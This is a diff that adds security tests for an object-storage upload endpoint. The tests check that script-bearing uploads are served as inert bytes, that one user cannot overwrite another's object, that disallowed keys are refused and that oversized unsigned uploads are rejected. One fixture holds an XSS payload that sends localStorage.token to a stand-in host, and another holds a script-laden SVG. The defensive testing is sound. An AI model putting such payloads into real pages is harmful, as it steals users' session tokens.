@@ -1,3 +1,4 @@
+import net from 'node:net';
 import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
 import { AuthorAreaApi } from '@/app/api/author_area/api_author_area';
 import { OssApi } from '@/app/api/author_area/oss_api';
@@ -153,6 +154,76 @@ describe('object storage against the local server', () => {
       h.server.ctx.now = () => new Date(Date.now() + 2 * MINUTE);
       const res = await send(put);
       expect(await res.text()).toContain('<Code>SecurityTokenExpired</Code>');
+    });
+  });
+
+  describe('uploads that would run script on the app\'s origin or touch another user\'s objects', () => {
+    /** A PUT signed as the client signs it, for any key and type. */
+    async function put(key: string, contentType: string, body: string): Promise<Response> {
+      const credentials = (await AuthorAreaApi.getAliOssTokenAndInit())!;
+      const date = new Date().toUTCString();
+      const headers: Record<string, string> = { 'content-type': contentType, 'x-oss-date': date, 'x-oss-security-token': credentials.securityToken! };
+      const signature = ossSignature(credentials.accessKeySecret, { method: 'PUT', contentType, date, headers, bucket: 'zoru-novel', key });
+      headers.authorization = `OSS ${credentials.accessKeyId}:${signature}`;
+      return fetch(objectUrl(`${h.base}/oss/zoru-novel/`, key), { method: 'PUT', headers, body });
+    }
+    const stolen = '<script>fetch("https://evil.example/?t="+localStorage.token)</script>';
+
+    it.each([
+      ['an HTML page', 'text/html', stolen],
+      ['an SVG picture with a script', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>`],
+      ['a type with parameters', 'text/html; charset=utf-8', stolen],
+    ])('serves %s as inert bytes in a sandbox', async (_name, type, body) => {
+      await h.signIn('moran');
+      const key = `image/2026/01/02/${crypto.randomUUID()}.png`;
+      expect((await put(key, type, body)).status).toBe(200);
+      for (const url of [`${h.base}/img/${key}`, `${h.base}/oss/zoru-novel/${key}`]) {
+        const res = await fetch(url);
+        expect(res.headers.get('content-type')).toBe('application/octet-stream');
+        expect(res.headers.get('x-content-type-options')).toBe('nosniff');
+        expect(res.headers.get('content-security-policy')).toContain('sandbox');
+        expect(await res.text()).toBe(body);
+      }
+    });
+
+    it('refuses to overwrite another user\'s object, and lets the owner replace it', async () => {
+      await h.signIn('moran');
+      const key = `image/2026/01/02/${crypto.randomUUID()}.jpg`;
+      expect((await put(key, 'image/jpeg', 'avatar of moran')).status).toBe(200);
+      await h.signIn('fengqi');
+      const res = await put(key, 'image/jpeg', 'replaced by fengqi');
+      expect(res.status).toBe(403);
+      expect(await res.text()).toContain('<Code>AccessDenied</Code>');
+      expect(await (await fetch(`${h.base}/img/${key}`)).text()).toBe('avatar of moran');
+      await h.signIn('moran');
+      expect((await put(key, 'image/jpeg', 'new avatar')).status).toBe(200);
+      expect(await (await fetch(`${h.base}/img/${key}`)).text()).toBe('new avatar');
+    });
+
+    it.each(['avatar/3.png', 'cover/12.png', 'web/agreement.html', 'image/x.png'])('refuses a key outside the upload keys: %s', async (key) => {
+      await h.signIn('moran');
+      const res = await put(key, 'image/png', 'bytes');
+      expect(res.status).toBe(403);
+      expect((await fetch(`${h.base}/img/${key}`)).headers.get('content-type')).not.toBe('image/png');
+    });
+
+    it('answers an unsigned 64 MB upload before reading its body', async () => {
+      const { port } = new URL(h.base);
+      const status = await new Promise<number>((resolve, reject) => {
+        const socket = net.connect(Number(port), '127.0.0.1', () => {
+          socket.write(`PUT /oss/zoru-novel/image/2026/01/02/big.png HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\nContent-Type: image/png\r\nContent-Length: ${64 * 1024 * 1024}\r\n\r\n`);
+          socket.write(Buffer.alloc(1024));
+        });
+        socket.on('data', (chunk) => {
+          const match = /^HTTP\/1\.1 (\d{3})/.exec(chunk.toString());
+          if (match) {
+            socket.destroy();
+            resolve(Number(match[1]));
+          }
+        });
+        socket.on('error', reject);
+      });
+      expect(status).toBe(403);
     });
   });
 
